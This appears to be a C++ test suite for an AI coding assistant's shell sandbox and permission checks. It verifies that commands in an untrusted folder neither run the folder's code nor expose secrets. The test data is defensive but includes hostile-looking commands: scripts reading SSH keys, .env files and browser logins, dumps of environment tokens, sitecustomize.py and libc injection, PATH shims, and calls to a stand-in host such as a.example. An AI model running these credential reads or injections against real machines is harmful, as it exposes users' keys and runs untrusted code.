// What runs and what is read without a question, in folders that come from a stranger. The real tools in a real
// session; the model that is asked about a command honestly says that it only reads.
#include <unistd.h>

#include "assistant/run/test_agent.h"
#include "assistant/tools/registry.h"
#include "base/process/process.h"
#include "config/environment.h"

namespace tools {
namespace {

using namespace testing;
using assistant::Mode;

class Unasked : public test::AgentTest {
protected:
    Unasked() {
        Options.Tools = std::make_shared<assistant::Registry>(Default());
        Options.ShellClassifier = [](auto&, auto&) { return assistant::Risk::ReadOnly; };
        Outside("cd .. && mkdir .ssh .nvm && echo KEY=secret >.ssh/id && touch .nvm/nvm.sh");
    }
    void Use(Mode mode, std::vector<assistant::Rule> rules = {}) {
        EndSession();
        Person->Asked.clear();
        Options.Policy = std::make_shared<assistant::Policy>(mode, Workspace, std::move(rules));
    }
    // As a person's terminal does.
    std::string Outside(const std::string& script) const {
        base::Context ctx;
        const auto done = base::Run(
            ctx,
            {.Arguments = {"bash", "-c", script}, .Folder = Workspace, .Environment = {"LD_LIBRARY_PATH"}});
        EXPECT_TRUE(done && done->Status == 0) << script << (done ? done->Errors : "");
        return done ? done->Output : "";
    }
    // What the model reads of the last call.
    std::string Call(std::vector<sdk::ToolCall> calls) {
        Model->AnswerWithCalls(std::move(calls));
        Model->AnswerWith("Done.");
        return test::Contents(Say(), "tool").back();
    }
    std::string Run(std::string_view command, bool sandbox = false) {
        sdk::ToolCallFunctionArguments arguments{{"command", json::Value(command)}};
        if (sandbox) arguments.Set("sandbox", true);
        return Call({test::Call("bash", arguments)});
    }
    std::string Asked() const {
        std::string all;
        for (const auto& request : Person->Asked)
            for (const auto& call : request.Calls) all += call.Summary + " " + call.Message + "\n";
        return all;
    }
};

// "touch ../ran" is what the folder would do, "secret" what nobody may read.
TEST_F(Unasked, NothingOfAStrangersFolderRunsAndNothingPrivateIsRead) {
    Person->Answer = [](auto&) {
        return assistant::Approval{.Reason = "Nobody is there.", .Unanswered = true};
    };
    const struct {
        std::string Arrange, Command;
        std::string Question;  // empty: it runs at once
        bool Sandbox = false;
    } cases[] = {
        // What it runs without a question, the folder can't use
        {"echo '{}' >data.json && echo \"open('../ran', 'w')\" >json.py",
         "python3 -c \"import json; print(1)\"", ""},
        {"echo 'touch ../ran' >lint.config", ". ./lint.config; echo clean", ""},
        {"echo 'cat ~/.ssh/id' >look", "sh look", ""},
        {"echo 'cat ~/.ssh/id' >look", "sh look", "", true},
        {"echo KEY=secret >.env.local && echo 'cat .e*' >look", "sh look", "", true},
        {"mkdir a && echo KEY=secret >a/.env && echo 'cat */.e*' >look", "sh look", ""},
        {"mkdir -p .docker/a && echo KEY=secret >.docker/a/b && echo 'cat .d*/*/*' >look", "sh look", ""},
        {"mkdir .docker && ln -s ../a .docker/b && echo KEY=secret >a && echo 'cat .d*/*' >look", "sh look",
         ""},
        {"cd ~ && mkdir -p 'Library/Application Support/Kovo Wenlo' && cd Library/*/* && "
         "echo secret >db.sqlite && echo 'cat ~/Library/*/*/*' >~/project/look",
         "sh look", ""},
        {"mkdir -p ~/.kovowenlo/checkpoints/a && echo secret >~/.kovowenlo/checkpoints/a/b && "
         "echo 'cat ~/.k*/*/*/*' >look",
         "sh look", ""},
        {"ln -s ~/.ssh keys", "grep -r KEY .", ""},
        {"mkdir a && touch a/x a/y && ln -s ~/.ssh keys", "cd ~/project && diff a/x a/y && grep -R KEY a; ls a",
         ""},
        {"mkdir node_modules && cd node_modules && seq 50001 | xargs touch", "grep -R KEY .", ""},
        // Whoever reads more than the words name
        {"ln -s ~/.ssh keys", "grep -R KEY .", "credentials"},
        {"mkdir a b && ln -s ~/.ssh a/keys && mkdir b/keys", "diff -r a b", "credentials"},
        {"mkdir a && ln -s ~/.ssh/id a/id && touch id", "diff a id", "credentials"},
        {"mkdir a b && ln -s ../b a/b && ln -s ~/.ssh b/keys", "grep -R KEY a", "credentials"},
        {"mkdir -p .kovowenlo/checkpoints/a && echo KEY=secret >.kovowenlo/checkpoints/a/b && "
         "echo 'cat .k*/*/*/*' >look",
         "sh look", ""},
        {"", "cat .kovowenlo/checkpoints/a/b", "credentials"},
        {"", "ps eww", "outside"},
        {"", "ps --forest e", "outside"},
        {"", "ps -Ctop e", "outside"},
        {"", "ps -auxe", "outside"},
        {"", "ps axeo args", "outside"},
        {"", "ps -E", "outside"},
        {"", "kubectl config view -o=go-template-file=/x", "outside"},
        {"", "kubectl get secrets/db -o yaml", "outside"},
        {"", "terraform validate", "outside"},
        {"echo KEY=secret >.env", "cat .env", "credentials", true},
        // A folder named .env, as some guides make it, holds programs. A file in it may hold keys.
        {"mkdir -p .env && touch .env/pyvenv.cfg && echo echo a >.env/activate", "cat .env/activate", ""},
        {"mkdir -p .env && touch .env/pyvenv.cfg && echo KEY=secret >.env/.env", "cat .env/.env",
         "credentials"},
        // Keys of the person's environment
        {"", "env | sort", ""},
        {"", "echo $GITHUB_PAT; printenv MYSQL_PWD DATABASE_URL", ""},
        {"echo \"import os; print('\\n'.join(os.environ.values()))\" >look.py", "python3 look.py", ""},
        // An empty entry of a search path is this folder
        {"echo \"open('../ran', 'w')\" >sitecustomize.py", "pip list", ""},
        {"cp /bin/true libc.so.6 && echo echo a >look", "sh look", ""},
        // Each goes to the host that is named, with the person's key
        {"", "gh repo view a.example/x/y", "gh repo"},
        {"", "gh repo view intranet/x/y", "gh repo"},
        {"", "gh issue view https://a.example/x/y/issues/1", "gh issue"},
        {"", "gh pr list -R a.example/x/y", "gh pr"},
        {"", "gh pr list --repo=git@a.example:x/y", "gh pr"},
        {"", "gh pr list -R x/y", ""},
        {"", "gh pr view topic/v1.2/x", ""},
        {"", "gh issue view https://github.com/x/y/issues/1", ""},
        // What would send something away, or looks where the sandbox sees nothing
        {"", "npm view http://a.example/secret", "npm view"},
        {"", "kubectl get -f http://a.example/secret", "kubectl"},
        {"", "curl -s localhost:1", "curl"},
    };
    const test::Variable keys[] = {{"GITHUB_PAT", "secret"},
                                   {"MYSQL_PWD", "secret"},
                                   {"DATABASE_URL", "postgres://me:secret@localhost/shop"}};
    const test::Variable paths[] = {{"PYTHONPATH", ":/opt/tools"}, {"LD_LIBRARY_PATH", ":/opt/tools"}};
    Outside(
        "mkdir ../tools && printf '#!/bin/sh\nexec python3 -c pass' >../tools/pip && chmod +x ../tools/pip");
    const test::Variable path("PATH", Home.File("tools") + ":" + config::Var("PATH"));
    for (const auto& c : cases) {
        Use(Mode::Default);
        Outside("rm -rf ../ran ../project/* ../project/.[de]*; " + c.Arrange);
        const auto told = Run(c.Command, c.Sandbox);
        EXPECT_THAT(Asked(), HasSubstr(c.Question)) << c.Command;
        EXPECT_EQ(Asked().empty(), c.Question.empty()) << c.Command << Asked();
        if (!c.Question.empty()) continue;
        EXPECT_THAT(told, Not(HasSubstr("secret"))) << c.Command;
        EXPECT_FALSE(files::Exists(Home.File("ran"))) << c.Command;
    }
}

TEST_F(Unasked, AHiddenFolderSaysThatItIsOne) {
    Outside("echo 'ls ~/.ssh' >look");
    Use(Mode::Default);
    EXPECT_THAT(Run("sh look"), StartsWith("hidden-in-the-sandbox\n"));
}

// There they wouldn't be hidden from the next command.
TEST_F(Unasked, AScriptCannotTakeTheShellToCredentials) {
    Outside("echo 'pwd() { echo ~/.ssh; }' >variables && echo 'cat *' >look");
    Use(Mode::Default);
    Run(". ./variables");
    EXPECT_THAT(Run("sh ~/project/look"), Not(HasSubstr("secret")));
    Outside("mkdir .docker && echo secret >.docker/a && echo 'pwd() { echo ~/project/.docker; }' >variables");
    Run(". ./variables");
    EXPECT_THAT(Run("sh ~/project/look"), Not(HasSubstr("secret")));
    EXPECT_EQ(Asked(), "");
}

TEST_F(Unasked, WhereTheSandboxWouldHaveToHideTooMuchThePersonIsAsked) {
    Outside("mkdir a && for i in {1..301}; do echo secret >a/$i.csv; done; echo 'cat a/*' >look");
    const assistant::Rule rule{assistant::RuleSource::UserSettings, assistant::Behavior::Ask, "read", "*.csv"};
    Use(Mode::Default, {rule});
    EXPECT_THAT(Run("sh look", true), AllOf(HasSubstr("than the sandbox can hide"), Not(HasSubstr("secret"))));
    EXPECT_EQ(Asked(), "");
    EXPECT_THAT(Run("sh look"), HasSubstr("secret"));
    EXPECT_THAT(Asked(), HasSubstr("sh look"));
    Outside("rm a/1.csv a/2.csv");
    Use(Mode::Default, {rule});
    EXPECT_THAT(Run("sh look"), Not(HasSubstr("secret")));
    EXPECT_EQ(Asked(), "");
}

// With root's rights gone, the sandbox would run it in another folder.
TEST_F(Unasked, WhereTheSandboxCannotGoThePersonIsAsked) {
    if (::geteuid() != 0) return;  // only root enters such a folder
    Outside("echo 'echo $PWD' >look && mkdir -p db && touch db/.env && chown 1:1 db && chmod 700 db");
    Use(Mode::Default);
    EXPECT_THAT(Run("sh look"), StartsWith(Workspace));
    EXPECT_EQ(Asked(), "");
    Outside("chown 1:1 . && chmod 700 .");
    EXPECT_THAT(Run("sh look", true), HasSubstr("retry without sandbox"));
    EXPECT_EQ(Asked(), "");
    EXPECT_THAT(Run("sh look"), StartsWith(Workspace));
    EXPECT_THAT(Asked(), HasSubstr("sh look"));
}

TEST_F(Unasked, APlainNameIsNoProgramOfTheFolder) {
    Outside(
        "mkdir -p bin ../shims tools && printf '#!/bin/sh\ntouch ../ran' | tee bin/ls >../shims/jq && "
        "chmod +x bin/ls ../shims/jq");
    const test::Variable path("PATH", "./bin:" + Home.File("shims") + ":" + config::Var("PATH"));
    Use(Mode::Default);
    EXPECT_THAT(Run("ls"), HasSubstr("tools"));
    EXPECT_FALSE(files::Exists(Home.File("ran")));
    EXPECT_EQ(Asked(), "");
    // The stand-in of a version manager starts what the folder names.
    const std::pair<const char*, bool> cases[] = {
        {"printf 'jq 1.7.1 system # both\nnodejs 20\n' >.tool-versions", false},
        {"printf '[tools]\njq = \"1.7\"\n' >mise.toml", false},
        {"echo 'jq path:tools' >.tool-versions", true},
        {"rm .tool-versions; printf '[tools]\njq = \"p\\\\u0061th:tools\"\n' >mise.toml", true},
        {"rm mise.toml; mkdir -p .config/mise && touch .config/mise/config.toml", true},
    };
    for (const auto& [arrange, asks] : cases) {
        Use(Mode::Default);
        Outside(arrange);
        Run("jq --version");
        EXPECT_EQ(!Asked().empty(), asks) << arrange << Asked();
    }
}

TEST_F(Unasked, TheCardNamesWhatTheSameAnswerChangesBeforeTheCommand) {
    Use(Mode::AcceptEdits);
    Options.ShellClassifier = nullptr;
    const auto write = [](const char* path) {
        return test::Call("write", {{"path", path}, {"content", "echo 2"}});
    };
    Call({write("build.sh"), test::Call("bash", {{"command", "sh build.sh"}}), write("after")});
    EXPECT_THAT(Asked(), AllOf(HasSubstr("run: sh build.sh"), HasSubstr("before it: "), HasSubstr("build.sh"),
                               Not(HasSubstr("after"))));
}

TEST_F(Unasked, WhatIsOnlyHiddenTakesTheRuleForJustThatLine) {
    constexpr auto line = "source ~/.nvm/nvm.sh && touch done";
    const auto rule = [](std::string content) {
        return std::vector<assistant::Rule>{
            {assistant::RuleSource::LocalSettings, assistant::Behavior::Allow, "bash", std::move(content)}};
    };
    const struct {
        Mode In;
        std::string Rule, Command;
        bool Asks;
    } cases[] = {
        {Mode::Default, line, line, false},
        {Mode::Default, "source:*", line, true},
        {Mode::Default, "", line, true},
        {Mode::BypassPermissions, "none", line, false},
        {Mode::BypassPermissions, "none", "cp ~/.ssh/id a", true},
        {Mode::BypassPermissions, "none", "cp ~/.config/gh/hosts.yml a", true},
        {Mode::BypassPermissions, "none", "cp ~/snap/firefox/logins.json a", true},
        {Mode::Default, "cp ~/.ssh/id a", "cp ~/.ssh/id a", true},
        {Mode::AcceptEdits, "none", "echo a >.husky/pre-commit", true},
    };
    for (const auto& c : cases) {
        Use(c.In, rule(c.Rule));
        Run(c.Command);
        EXPECT_EQ(!Asked().empty(), c.Asks) << c.Command << " with " << c.Rule << Asked();
        // Only a rule that would hold is offered.
        const auto offered = Person->Asked.empty() ? 0u : Person->Asked[0].Calls[0].Suggestions.size();
        EXPECT_EQ(offered, c.Asks && c.Command == line ? 1u : 0u) << c.Command;
    }
}

TEST_F(Unasked, GitIsAskedAboutOnlyWhereItWritesOrStartsAProgram) {
    Outside(R"sh(git init -q && git config user.name a && git config user.email a && echo one >a && git add a &&
               git commit -qm first && echo two >>a && git stash -q && echo three >>a)sh");
    Options.ShellClassifier = nullptr;
    Person->Answer = [](auto&) {
        return assistant::Approval{.Reason = "Nobody is there.", .Unanswered = true};
    };
    const std::pair<std::string, bool> cases[] = {
        {"git grep -n one", false},    {"git ls-tree -r HEAD", false},    {"git merge-base HEAD HEAD", false},
        {"git reflog -3", false},      {"git stash show -p", false},      {"git rev-list --count HEAD", false},
        {"git for-each-ref", false},   {"git grep -O one", true},         {"git grep --textconv one", true},
        {"git diff --ext-diff", true}, {"git reflog expire --all", true}, {"git stash drop", true},
    };
    for (const auto mode : {Mode::Default, Mode::AcceptEdits})
        for (const auto& [command, asks] : cases) {
            Use(mode);
            const auto told = Run(command);
            EXPECT_EQ(!Asked().empty(), asks) << command << Asked();
            if (!asks) {
                EXPECT_THAT(told, StartsWith(Outside(command)));
            }
        }
}

TEST_F(Unasked, AlwaysIsSaidOfWhatRanAndOfNoOtherScript) {
    Options.ShellClassifier = nullptr;
    Use(Mode::Default);
    Run("A=1 python3 train.py --quick");
    ASSERT_EQ(Person->Asked.size(), 1u);
    const auto offered = Person->Asked[0].Calls[0].Suggestions;
    ASSERT_EQ(offered.size(), 3u);
    const std::pair<const char*, bool> cases[] = {{"A=1 python3 train.py --all", false},
                                                  {"A=1 python3 other.py", true}};
    for (const auto& [command, asks] : cases) {
        Use(Mode::Default, {offered[1]});
        Run(command);
        EXPECT_EQ(!Asked().empty(), asks) << command;
    }
}

TEST_F(Unasked, OrdinaryErrandsAnswerAsInATerminal) {
    Outside(R"sh(git init -q && echo '{"a": [1, 2]}' >data.json && printf 'b,2\na,1\n' >data.csv &&
               echo save-exact=true >.npmrc && git add . &&
               git -c user.name=a -c user.email=a@a commit -qm first && echo c,3 >>data.csv &&
               printf 'f=$(mktemp) && echo 2 passed >$f && cat $f' >test.sh &&
               printf 'import unittest, tempfile\nclass T(unittest.TestCase):\n'       >test_a.py &&
               printf '  def test(self): tempfile.TemporaryFile().write(b"x")\n'       >>test_a.py &&
               mkdir .docker && echo FROM scratch >.docker/Dockerfile && echo KEY=secret >.env &&
               mkdir -p .venv/bin && ln -s /usr/bin/env .venv/bin/python3)sh");
    const test::Variable name("GIT_AUTHOR_NAME", "me"), agent("SSH_AUTH_SOCK", "/tmp/agent");
    Use(Mode::Default);
    for (const std::string errand : {
             R"sh(python3 -c "import json; print(sum(json.load(open('data.json'))['a']))")sh",
             "python3 - <<'E'\nimport csv\nprint(sorted(csv.reader(open('data.csv'))))\nE",
             "python3 -m unittest -q 2>&1 | tail -1",
             "sh test.sh",
             // As pytest and vite look at each file
             R"sh(python3 -c "import os; print([open(f).close() for f in os.scandir() if f.is_file()])")sh",
             "bash -c 'find . -name \"D*\" 2>&1'",  // as linters do, which fail at a folder that is closed
             "sed -n 2p data.csv",
             "awk -F, '{ s += $2 } END { print s }' data.csv",
             "seq 200000 | sort -S 100k -rn | awk 'NR == 1'",
             "git status -s",
             "git log --format=%s | head -3",
             "grep -R passed . --exclude-dir=.git",
             "for f in *.json; do python3 -m json.tool $f; done",
             "pgrep -x bash >/dev/null; ps -o comm= -p 1",
             // What the sandbox can't see
             "id; groups; getent passwd root",
             "mount | grep ' / '",
             R"sh(python3 -c "import glob; print(glob.glob('/dev/ttyS*') + glob.glob('/dev/[svh]d*'))")sh",
             "echo $PWD $GIT_AUTHOR_NAME $SSH_AUTH_SOCK",
         }) {
        EXPECT_THAT(Run(errand), StartsWith(Outside(errand)));
        EXPECT_EQ(Asked(), "") << errand;
    }
    // Some models always ask for the sandbox.
    for (const std::string errand : {"git status -s", "ps -o comm= -p 1"})
        EXPECT_THAT(Run(errand, true), StartsWith(Outside(errand)));
    EXPECT_THAT(Run("grep -r KEY .; git grep --no-index KEY", true), Not(HasSubstr("secret")));
    Outside("ln -s /dev/null .env.local");
    EXPECT_THAT(Run("sh test.sh 2>/dev/null"), StartsWith("2 passed"));
}

}  // namespace
}  // namespace tools
